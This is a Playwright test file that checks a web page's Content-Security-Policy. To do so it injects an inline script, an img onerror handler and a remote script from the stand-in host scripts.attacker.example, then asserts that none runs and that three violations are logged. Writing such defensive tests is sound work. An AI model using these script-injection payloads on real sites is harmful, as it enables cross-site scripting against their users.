import { expect, test } from './support/app';
import { openHome } from './support/home';
import { policyViolations } from './support/policy';

test.describe('The content policy', () => {
  test('is in the page, and script injected into it does not run', async ({ page }) => {
    await openHome(page);
    await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute(
      'content',
      /script-src 'self' 'wasm-unsafe-eval' 'sha256-[\w+/=]+';/,
    );

    const ran = await page.evaluate(async () => {
      const marks = window as unknown as Record<string, boolean>;
      // As markup that slipped past the sanitizer would bring it: a script element and a handler.
      const script = document.createElement('script');
      script.textContent = 'window.injectedScript = true';
      document.body.append(script);
      const holder = document.createElement('div');
      holder.innerHTML = '<img src="data:," onerror="window.injectedHandler = true">';
      document.body.append(holder);
      const remote = document.createElement('script');
      remote.src = 'https://scripts.attacker.example/x.js';
      const refused = new Promise((done) => (remote.onerror = done));
      document.body.append(remote);
      await refused;
      return { script: marks['injectedScript'] ?? false, handler: marks['injectedHandler'] ?? false };
    });
    expect(ran).toEqual({ script: false, handler: false });

    const refused = policyViolations(page);
    await expect.poll(() => refused.filter((line) => line.startsWith('CSP violation: script-src')).length).toBe(3);
    // Provoked on purpose; the journey's own check sees the rest.
    refused.length = 0;
  });
});
